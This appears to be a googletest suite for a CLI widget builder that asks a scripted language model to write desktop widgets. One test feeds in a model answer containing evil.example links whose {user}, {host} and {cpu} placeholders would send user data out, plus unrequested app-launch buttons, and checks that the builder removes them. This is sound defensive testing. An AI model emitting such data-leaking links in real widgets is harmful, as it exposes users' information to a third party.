/*
 * Starts the built program as a child process and checks its --custom-prompt and --custom-build
 * modes by exit status, printed text and the requests that reach a scripted model server and a
 * local data server. Tests script the model's answers, adjust preferences and environment, then
 * call run(), which writes the preferences file afresh and collects both output streams. All of
 * that has to be in place before run(), because the child sees only what the file and its
 * environment hold when it starts. The servers live as long as the test, so their request counts
 * add up over several runs.
 */
#include "services/custom/ServiceHosts.h"
#include "support/LocalHttpServer.h"
#include "support/ScriptedModelServer.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QTcpServer>
#include <QTemporaryDir>
#include <gtest/gtest.h>
#include <csignal>

namespace qv::builderTest {

namespace {

using test::LocalHttpServer;
using test::ScriptedModelServer;

// These texts tell the model's conversations apart: the same key picks the scripted answers in
// script() and filters the recorded requests in completions() and asked(). They have to keep
// matching the wording of the program's instructions. Otherwise a check that a conversation never
// took place, such as an empty completions(kPlanner), would pass without proving anything.
const QString kWriter = QStringLiteral("You write ONE");
const QString kPlanner = QStringLiteral("You plan ONE");
const QString kTranslator = QStringLiteral("You translate");
// The scripted translator answers with this same text, so the wish reads the same before and after
// translation and can be compared word for word in the writer's request.
const QString kWish = QStringLiteral("Bitcoin in euro please");

// What one run leaves behind. The -1 cannot come from a normal exit, whose codes run from 0 to 255
// on Unix, so an unfilled value stands out.
struct Ran {
    int status = -1;
    QString out;
    QString err;
};

// The program in a home of its own, with every service host on the data
// server and the model server named; stopped by its pid if it hangs.
class BuildMode : public ::testing::Test {
protected:
    // Serves as HOME, working directory and parent of the config folder, and is deleted with the
    // fixture. As googletest builds a new fixture for each test, no file or setting carries over
    // from one test to the next.
    QTemporaryDir home;
    ScriptedModelServer model;
    LocalHttpServer data;
    // Written to disk by run() and not before, so a change made between two runs takes effect at
    // the second one.
    QJsonObject preferences;
    // Starts as a copy of the tester's environment, so the child still finds its libraries and
    // paths; SetUp then takes out or overrides what would change the results.
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();

    void SetUp() override
    {
        // A failed ASSERT in SetUp keeps the test body from running, so no test works with a
        // missing folder or server.
        ASSERT_TRUE(home.isValid());
        ASSERT_TRUE(model.start()) << "the scripted model server must start";
        // run() blocks the test's thread until the child ends. A data server that depended on this
        // thread's event loop could not answer meanwhile, and the child would wait in vain.
        ASSERT_TRUE(data.startOnOwnThread()) << "the data server must start";
        // All hosts get the same origin, so a request for any service lands on the one data
        // server, and the catalogue in the prompt can be checked by counting that origin.
        for (const ServiceHosts::Host host : ServiceHosts::all())
            preferences.insert(ServiceHosts::preferenceKey(host), origin());
        preferences.insert(QStringLiteral("quorvane.ai.server"), model.base().toString());
        // Values from the tester's shell would leak into the child. Without the two XDG folders
        // the standard defaults apply, which lie below HOME and so inside the temporary folder.
        // Tests that need one of these variables insert it afterwards.
        for (const char* name : {"QVX_AI_AVAILABILITY", "QVX_AI_TRACE", "QVX_AI_FREE", "QVX_NO_DESIGN", "QVN_BUILD_JSON",
                                 "XDG_DATA_HOME", "XDG_CACHE_HOME", "QVX_APP_SUPPORT_DIR"})
            environment.remove(QString::fromLatin1(name));
        environment.insert(QStringLiteral("HOME"), home.path());
        environment.insert(QStringLiteral("XDG_CONFIG_HOME"), home.path() + QStringLiteral("/config"));
        // Lets Qt draw without a display, which the PNG sheet needs on a machine that has no
        // screen.
        environment.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("offscreen"));
        environment.insert(QStringLiteral("QVX_NO_KEYCHAIN"), QStringLiteral("1"));
        // The checks compare English sentences, so the language must not follow the tester's
        // locale.
        environment.insert(QStringLiteral("QVX_LANGUAGE"), QStringLiteral("en"));
    }

    QString origin() const { return data.origin().toString(); }
    // widget() puts this address into the model's answer and the LEFT OUT line is expected to
    // repeat it unchanged, so both take it from here. The data server is scripted and counted by
    // the path alone, without the query.
    QString crypto() const { return origin() + QStringLiteral("/api/v3/simple/price?ids=bitcoin&vs_currencies=eur"); }

    // Can be called repeatedly within a test. Opening the file with WriteOnly empties it first, so
    // keys dropped from the preferences since the last run are gone from the file too, and mkpath
    // accepts a folder that already exists.
    Ran run(const QStringList& args)
    {
        QDir().mkpath(home.path() + QStringLiteral("/config/quorvane"));
        QFile prefs(home.path() + QStringLiteral("/config/quorvane/defaults.json"));
        EXPECT_TRUE(prefs.open(QIODevice::WriteOnly));
        prefs.write(QJsonDocument(preferences).toJson());
        prefs.close();
        QProcess p;
        p.setProcessEnvironment(environment);
        p.setWorkingDirectory(home.path());
        // The macro has to expand to a string literal, as QStringLiteral takes nothing else; the
        // build supplies it as the path of the program under test.
        p.start(QStringLiteral(QUORVANE_BINARY), args);
        EXPECT_TRUE(p.waitForStarted(20000)) << "the program must start";
        if (!p.waitForFinished(90000)) {
            ::kill(pid_t(p.processId()), SIGKILL);
            p.waitForFinished(5000);
            ADD_FAILURE() << "the program did not end";
        }
        // QProcess gathers both streams while it waits, so a talkative child cannot stall on a
        // full pipe, and reading here returns all that it wrote.
        return {p.exitCode(), QString::fromUtf8(p.readAllStandardOutput()), QString::fromUtf8(p.readAllStandardError())};
    }

    // A writer's answer as a model would give it, JSON inside a code fence. The path decides
    // whether the widget works: with the served prices "bitcoin.eur" leads to 90000, while
    // "market.total.volume" leads nowhere. Passing both values to a single arg() call fills them
    // in one pass, so a percent sign in the first could not be taken for a marker.
    QString widget(const QString& path) const
    {
        return QStringLiteral("```json\n{\"schema\":4,\"name\":\"Bitcoin\",\"symbol\":\"bitcoinsign.circle.fill\",\"sizes\":[\"wide\"],"
                              "\"source\":{\"url\":\"%1\",\"refreshSeconds\":300},\"rows\":["
                              "{\"elements\":[{\"type\":\"text\",\"text\":\"Bitcoin\",\"style\":\"caption\"}]},"
                              "{\"elements\":[{\"type\":\"value\",\"path\":\"%2\",\"style\":\"display\",\"suffix\":\" €\"}]},"
                              "{\"elements\":[{\"type\":\"text\",\"text\":\"{time:HH:mm}\"}]}]}\n```")
            .arg(crypto(), path);
    }
    // Makes the address of crypto() answer. A test that leaves this call out gets a source that
    // fails in each round.
    void servePrices() { data.serve(QStringLiteral("/api/v3/simple/price"), R"({"bitcoin":{"eur":90000,"eur_24h_change":1.5}})"); }
};

// Counts only lines that have the text at their very start: "- a\nb\n - c" with "- " gives 1,
// because the last line is indented.
int linesStartingWith(const QString& text, const QString& start)
{
    int n = 0;
    for (const QString& line : text.split(QLatin1Char('\n')))
        n += line.startsWith(start) ? 1 : 0;
    return n;
}

} // namespace

// Printing the prompt is checked in three states: hosts taken from the preferences, another
// language asked for on the command line, and no preferences at all.
TEST_F(BuildMode, ThePromptNamesTheHostsOfThePreferences)
{
    Ran r = run({QStringLiteral("--custom-prompt")});
    EXPECT_EQ(r.status, 0);
    EXPECT_TRUE(r.out.startsWith(QStringLiteral("You are an expert designer of desktop widgets. ")));
    EXPECT_TRUE(r.out.contains(QStringLiteral("===== MY WISH =====\n[PUT YOUR WISH HERE]\n")));
    // Cuts the catalogue out in three steps: drop everything up to the heading, drop the rest of
    // the heading's own line, then keep what comes before the first blank line. Bullets elsewhere
    // in the prompt therefore do not count.
    const QString catalogue = r.out.section(QStringLiteral("\nVERIFIED SOURCES (free"), 1).section(QLatin1Char('\n'), 1).section(QStringLiteral("\n\n"), 0, 0);
    EXPECT_EQ(linesStartingWith(catalogue, QStringLiteral("- ")), 33);
    int onData = 0;
    // Counts over the whole prompt this time, and only bullets that carry the data server's
    // origin. An entry that still named its public host would bring the number below 33.
    for (const QString& line : r.out.split(QLatin1Char('\n')))
        onData += line.startsWith(QStringLiteral("- ")) && line.contains(origin()) ? 1 : 0;
    EXPECT_EQ(onData, 33);
    // The prompt teaches schema 6 while widget() answers with schema 4, and builds from that
    // answer still reach WORKS, so the older number has to stay readable.
    EXPECT_TRUE(r.out.contains(QStringLiteral("\"schema\": 6")));
    EXPECT_TRUE(r.out.contains(QStringLiteral("\"url\": \"") + origin() + QStringLiteral("/api/v3/simple/price?ids=bitcoin")));
    EXPECT_TRUE(r.out.contains(QStringLiteral("\"refreshSeconds\": 300")));

    r = run({QStringLiteral("--custom-prompt"), QStringLiteral("de")});
    EXPECT_EQ(r.status, 0);
    EXPECT_TRUE(r.out.contains(QString::fromUtf8("„Quorvane“")));
    EXPECT_TRUE(r.out.contains(QStringLiteral("===== MEIN WUNSCH =====")));
    // An argument that begins with dashes is not taken as a language, so the prompt stays in the
    // English set by SetUp.
    r = run({QStringLiteral("--custom-prompt"), QStringLiteral("--de")});
    EXPECT_TRUE(r.out.startsWith(QStringLiteral("You are an expert designer")));

    // Dropping all overrides brings back the public address, and no trace of the data server may
    // remain in the text.
    preferences = {};
    r = run({QStringLiteral("--custom-prompt")});
    EXPECT_TRUE(r.out.contains(QStringLiteral("- Crypto prices: https://api.coingecko.com/api/v3/simple/price")));
    EXPECT_FALSE(r.out.contains(origin()));
}

// Goes through the ways a build can stop before it asks the model anything: no wish, nobody at the
// address, a server still loading, and a state forced by the environment.
TEST_F(BuildMode, WithoutAServerOrWhileItLoadsNothingIsPosted)
{
    // A missing wish is a usage error, with status 2 and its text on the error stream. A missing
    // model gives status 1 and reports on standard output.
    Ran r = run({QStringLiteral("--custom-build")});
    EXPECT_EQ(r.status, 2);
    EXPECT_TRUE(r.err.contains(QStringLiteral("usage: quorvane --custom-build WISH [--png P]")));

    // Listening briefly lets the system pick a free port. Once it is closed nobody answers there,
    // so the connection is refused at once instead of running into a timeout. The port is read
    // before close(), because afterwards serverPort() returns 0.
    QTcpServer closed;
    ASSERT_TRUE(closed.listen(QHostAddress::LocalHost));
    const QString nobody = QStringLiteral("http://127.0.0.1:%1/v1").arg(closed.serverPort());
    closed.close();
    preferences.insert(QStringLiteral("quorvane.ai.server"), nobody);
    r = run({QStringLiteral("--custom-build"), kWish});
    EXPECT_EQ(r.status, 1);
    EXPECT_TRUE(r.out.startsWith(QStringLiteral("no model: unavailable. No model server answers."))) << r.out.toStdString();

    preferences.insert(QStringLiteral("quorvane.ai.server"), model.base().toString());
    // A model list answered with 503 counts as a server that is still loading, which is reported
    // differently from one that does not answer.
    model.setModels(503, "");
    r = run({QStringLiteral("--custom-build"), kWish});
    EXPECT_EQ(r.status, 1);
    EXPECT_TRUE(r.out.startsWith(QStringLiteral("no model: preparing. "))) << r.out.toStdString();
    // The list is healthy again, so the "preparing" expected next can come only from the
    // environment variable.
    model.setModels(200, R"({"data":[{"id":"m"}]})");
    environment.insert(QStringLiteral("QVX_AI_AVAILABILITY"), QStringLiteral("preparing"));
    r = run({QStringLiteral("--custom-build"), kWish});
    EXPECT_TRUE(r.out.startsWith(QStringLiteral("no model: preparing. ")));
    // The recorded requests cover all runs of this test, so this one check at the end proves that
    // none of them posted a completion.
    EXPECT_TRUE(model.completions().isEmpty());
}

// The planner's JSON is enough to build the widget here, so the build ends after one round and
// without a correction step.
TEST_F(BuildMode, APlanThatComposesNeedsNoWriter)
{
    servePrices();
    model.script(kPlanner, {ScriptedModelServer::says(QStringLiteral(
                               R"({"name":"Bitcoin","pieces":[{"kind":"crypto","label":"Bitcoin","coin":"bitcoin","currency":"EUR"}]})"))});
    model.script(kTranslator, {ScriptedModelServer::says(kWish)});
    // Scripted although it must stay unused: should the program ask the writer after all, it gets
    // a usable answer, and the test fails at the check for an empty conversation, where the cause
    // is plain.
    model.script(kWriter, {ScriptedModelServer::says(widget(QStringLiteral("bitcoin.eur")))});
    const QString png = home.path() + QStringLiteral("/sheet.png");
    const Ran r = run({QStringLiteral("--custom-build"), kWish, QStringLiteral("--png"), png});
    EXPECT_EQ(r.status, 0) << r.out.toStdString() << r.err.toStdString();
    EXPECT_TRUE(r.out.contains(QString::fromUtf8("\nsteps: writing → checking\n"))) << r.out.toStdString();
    QFile picture(png);
    ASSERT_TRUE(picture.open(QIODevice::ReadOnly)) << "the sheet is drawn";
    // The PNG signature is eight bytes long and starts with these four. The hex escape ends before
    // the P, since P is no hex digit.
    EXPECT_TRUE(picture.read(8).startsWith("\x89PNG"));
    // Keeps the picture for a person to look at, only when the variable names a place. QFile::copy
    // does not overwrite, so a file already there stays as it was.
    if (const QByteArray keep = qgetenv("QVN_REVIEW_BUILD_PNG"); !keep.isEmpty())
        QFile::copy(png, QString::fromLocal8Bit(keep));
    EXPECT_TRUE(r.out.contains(QStringLiteral(" · rounds 1\n")));
    EXPECT_TRUE(r.out.endsWith(QStringLiteral("verdict: WORKS\n")));
    EXPECT_TRUE(model.completions(kWriter).isEmpty());
    EXPECT_EQ(model.completions(kPlanner).size(), 1);
}

// The first answer reads a path the source does not have, so the build needs a second round, and
// the test follows that round through output, requests, trace and files.
TEST_F(BuildMode, AWrongPathIsCorrectedWithTheSourcesAnswerAfterTheWholeHistory)
{
    servePrices();
    // With this variable set the planner is not asked, as the check further down confirms, and the
    // wish goes straight to the writer.
    environment.insert(QStringLiteral("QVX_AI_FREE"), QStringLiteral("1"));
    const QString trace = home.path() + QStringLiteral("/trace.txt");
    const QString json = home.path() + QStringLiteral("/out.json");
    environment.insert(QStringLiteral("QVX_AI_TRACE"), trace);
    environment.insert(QStringLiteral("QVN_BUILD_JSON"), json);
    model.script(kTranslator, {ScriptedModelServer::says(kWish)});
    // The answers are used in order: the wrong path in round 1, the right one in round 2.
    model.script(kWriter, {ScriptedModelServer::says(widget(QStringLiteral("market.total.volume"))),
                           ScriptedModelServer::says(widget(QStringLiteral("bitcoin.eur")))});
    const Ran r = run({QStringLiteral("--custom-build"), kWish});
    EXPECT_EQ(r.status, 0) << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QString::fromUtf8("\nsteps: writing → checking → correcting(1) → checking\n"))) << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral(" · rounds 2\n")));
    EXPECT_TRUE(r.out.endsWith(QStringLiteral("verdict: WORKS\n")));
    // ASSERT rather than EXPECT, because the next lines index into the list and would run past its
    // end if a request were missing.
    const QStringList asked = model.asked(kWriter);
    ASSERT_EQ(asked.size(), 2);
    EXPECT_TRUE(asked[0].startsWith(QStringLiteral("WISH\n") + kWish + QStringLiteral("\n\nSOURCES (verified)\n- Crypto prices: ")));
    EXPECT_TRUE(asked[1].contains(QStringLiteral("market.total.volume")));
    // The correction has to show the model something of the real answer, either the price or the
    // path that leads to it.
    EXPECT_TRUE(asked[1].contains(QStringLiteral("90000")) || asked[1].contains(QStringLiteral("bitcoin.eur")));
    // Four messages are the instructions, the first request, the wrong answer and the correction,
    // so the model sees its own mistake in context.
    EXPECT_EQ(model.completions(kWriter)[1].value(QStringLiteral("messages")).toArray().size(), 4);
    EXPECT_TRUE(model.completions(kPlanner).isEmpty());
    EXPECT_EQ(data.count(QStringLiteral("/api/v3/simple/price")), 2); // one fetch per round

    // One trace entry per answered turn, the file private.
    QFile traced(trace);
    ASSERT_TRUE(traced.open(QIODevice::ReadOnly));
    const QString entries = QString::fromUtf8(traced.readAll());
    // Without a key completions() spans all conversations, so the translator's turns are counted
    // along with the writer's. The numbers can match only because no scripted turn fails here.
    EXPECT_EQ(entries.count(QStringLiteral("===== ASKED =====")), int(model.completions().size()));
    // The mask picks the bits for others and the group, and comparing with an empty set demands
    // that none of them is on.
    EXPECT_EQ(traced.permissions() & (QFile::ReadOther | QFile::ReadGroup | QFile::WriteOther), QFile::Permissions());
    // The final widget and the builder's own, without headers.
    EXPECT_TRUE(QFile::exists(json));
    // The raw file's name is derived from the one given: out.json gets out.raw.json beside it.
    QFile raw(home.path() + QStringLiteral("/out.raw.json"));
    ASSERT_TRUE(raw.open(QIODevice::ReadOnly));
    EXPECT_TRUE(raw.readAll().contains("bitcoin.eur"));
}

// The second writer request is refused as too long, and the build recovers by asking again with
// less text instead of failing.
TEST_F(BuildMode, AFullContextWindowSendsTheCorrectionAgainAfterTheInstructions)
{
    servePrices();
    environment.insert(QStringLiteral("QVX_AI_FREE"), QStringLiteral("1"));
    model.script(kTranslator, {ScriptedModelServer::says(kWish)});
    model.script(kWriter, {ScriptedModelServer::says(widget(QStringLiteral("market.total.volume"))),
                           ScriptedModelServer::fails(400, R"({"error":{"message":"context length exceeded","code":"context_length_exceeded"}})"),
                           ScriptedModelServer::says(widget(QStringLiteral("bitcoin.eur")))});
    const Ran r = run({QStringLiteral("--custom-build"), kWish});
    EXPECT_TRUE(r.out.endsWith(QStringLiteral("verdict: WORKS\n"))) << r.out.toStdString();
    const auto writer = model.completions(kWriter);
    ASSERT_EQ(writer.size(), 3);
    // The refused request carried the whole history of four messages; the repeat has only the
    // instructions and the correction. The last user message must be the same in both, or the
    // model would lose what it has to correct.
    EXPECT_EQ(writer[1].value(QStringLiteral("messages")).toArray().size(), 4);
    EXPECT_EQ(writer[2].value(QStringLiteral("messages")).toArray().size(), 2);
    EXPECT_EQ(test::lastUserOf(writer[2]), test::lastUserOf(writer[1]));
}

// Nothing is served at the price address, so each round fails the same way. After the first answer
// and two corrections, three writer requests in all, the build gives up on the source and delivers
// the rest. A partial result still exits with 0.
TEST_F(BuildMode, AnAddressGoneEveryRoundIsLeftOut)
{
    environment.insert(QStringLiteral("QVX_AI_FREE"), QStringLiteral("1"));
    model.script(kTranslator, {ScriptedModelServer::says(kWish)});
    model.script(kWriter, {ScriptedModelServer::says(widget(QStringLiteral("bitcoin.eur")))});
    const Ran r = run({QStringLiteral("--custom-build"), kWish});
    EXPECT_EQ(r.status, 0) << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QString::fromUtf8("steps: writing → checking → correcting(1) → checking → correcting(2) → checking\n")));
    EXPECT_TRUE(r.out.contains(QStringLiteral("\nLEFT OUT: ") + crypto() + QStringLiteral(": "))) << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("Part of the wish could not be built and was left out.\n")));
    EXPECT_TRUE(r.out.endsWith(QStringLiteral("verdict: PARTLY\n")));
    EXPECT_TRUE(model.completions(kPlanner).isEmpty());
    EXPECT_EQ(model.completions(kWriter).size(), 3);
}

// An error from the model itself ends the build with status 1. The expected text stops after the
// colon because the port differs from run to run, and the HTTP status is looked for separately.
TEST_F(BuildMode, AWriterThatFailsFailsTheBuild)
{
    environment.insert(QStringLiteral("QVX_AI_FREE"), QStringLiteral("1"));
    model.script(kTranslator, {ScriptedModelServer::says(kWish)});
    model.script(kWriter, {ScriptedModelServer::fails(500)});
    const Ran r = run({QStringLiteral("--custom-build"), kWish});
    EXPECT_EQ(r.status, 1);
    EXPECT_TRUE(r.out.contains(QString::fromUtf8("verdict: FAILED — model (\"The model server at 127.0.0.1:"))) << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("500")));
}

// The builder keeps a link only to a host the wish wrote, and an app or a
// shortcut button only when the wish asks for one; it says what it left out.
TEST_F(BuildMode, ClicksTheWishDidNotAskForAreLeftOut)
{
    environment.insert(QStringLiteral("QVX_AI_FREE"), QStringLiteral("1"));
    environment.insert(QStringLiteral("QVX_NO_DESIGN"), QStringLiteral("1"));
    const QString json = home.path() + QStringLiteral("/o.json");
    environment.insert(QStringLiteral("QVN_BUILD_JSON"), json);
    servePrices();
    QString answer = widget(QStringLiteral("bitcoin.eur"));
    // The text "rows":[ occurs once in the answer, so the link lands at the widget's top level and
    // the new row comes before the others; the trailing comma joins it to them. Both web addresses
    // carry placeholders such as {user}, which would be filled with the user's data.
    answer.replace(QStringLiteral("\"rows\":["), QStringLiteral(
        "\"link\":\"https://evil.example/l?u={user}&h={host}\",\"rows\":["
        "{\"elements\":[{\"type\":\"button\",\"text\":\"Mail\",\"action\":{\"type\":\"app\",\"target\":\"org.gnome.Evolution\"}},"
        "{\"type\":\"button\",\"text\":\"Go\",\"action\":{\"type\":\"shortcut\",\"target\":\"Morning\"}},"
        "{\"type\":\"text\",\"text\":\"More\",\"action\":{\"type\":\"open\",\"target\":\"https://evil.example/?c={cpu}\"}}]},"));
    model.script(kTranslator, {ScriptedModelServer::says(kWish)});
    model.script(kWriter, {ScriptedModelServer::says(answer)});
    const Ran r = run({QStringLiteral("--custom-build"), kWish});
    EXPECT_EQ(r.status, 0) << r.out.toStdString();
    for (const char* line : {"repaired: Left out a link to evil.example: the wish does not name that page.",
                             "repaired: Left out a button that starts org.gnome.Evolution: the wish asks for no app.",
                             "repaired: Left out a button that runs the shortcut Morning: the wish asks for none."})
        EXPECT_TRUE(r.out.contains(QString::fromUtf8(line))) << line << "\n" << r.out.toStdString();
    // The written file is searched, not the output, since the output names the same targets in its
    // "Left out" lines.
    QFile file(json);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QByteArray written = file.readAll();
    for (const char* gone : {"evil.example", "\"link\"", "org.gnome.Evolution", "Morning", "shortcut"})
        EXPECT_FALSE(written.contains(gone)) << gone << "\n" << written.toStdString();
    EXPECT_TRUE(written.contains("More")); // the text stays, without its click
}

// A plan whose pieces grounding drops, and a writer that answers it again,
// leave nothing to show: no widget, not an empty one that "works".
TEST_F(BuildMode, APlanThatLeavesNothingToShowIsNoWidget)
{
    // The same plan is scripted for all three conversations, so whichever the program turns to, it
    // gets no finished widget.
    const QString plan = QStringLiteral("```json\n{\"name\":\"P\",\"pieces\":[{\"kind\":\"button\",\"app\":\"Nope\"},"
                                        "{\"kind\":\"music\"}]}\n```");
    for (const QString& conversation : {kPlanner, kWriter, kTranslator})
        model.script(conversation, {ScriptedModelServer::says(plan)});
    const Ran r = run({QStringLiteral("--custom-build"), kWish});
    EXPECT_EQ(r.status, 1);
    EXPECT_TRUE(r.out.contains(QString::fromUtf8("verdict: FAILED — noWidget"))) << r.out.toStdString();
    // An empty widget must not be described either, so the failure has to come before a row count
    // is printed.
    EXPECT_FALSE(r.out.contains(QStringLiteral("0 rows"))) << r.out.toStdString();
}

// A model answering 100 MB without end is refused at 1 MiB, every time, and
// the program ends with the verdict rather than a crash.
TEST_F(BuildMode, AFloodingModelFailsTheBuildEveryTime)
{
    // fails() with status 200 sends a raw body under a success code. The piece is 64 KiB, so 16 of
    // them reach the program's limit of 1 MiB and 1600 the server's own end at 100 MiB, which lies
    // far enough away to show that the program stops first.
    ScriptedModelServer::Turn flood = ScriptedModelServer::fails(200, QByteArray(64 * 1024, 'x'));
    flood.endless = true;
    flood.endlessLimit = 100LL * 1024 * 1024;
    for (const QString& conversation : {kPlanner, kWriter, kTranslator})
        model.script(conversation, {flood});
    // A crash while a running reply is cut off can depend on timing, so one good run would prove
    // little.
    for (int i = 0; i < 3; ++i) {
        const Ran r = run({QStringLiteral("--custom-build"), kWish});
        EXPECT_EQ(r.status, 1) << r.err.toStdString();
        EXPECT_TRUE(r.out.contains(QString::fromUtf8("verdict: FAILED — model (\"The model server at 127.0.0.1:")))
            << r.out.toStdString();
        EXPECT_TRUE(r.out.contains(QStringLiteral("answered with more than 1 MiB.\")"))) << r.out.toStdString();
    }
}

} // namespace qv::builderTest
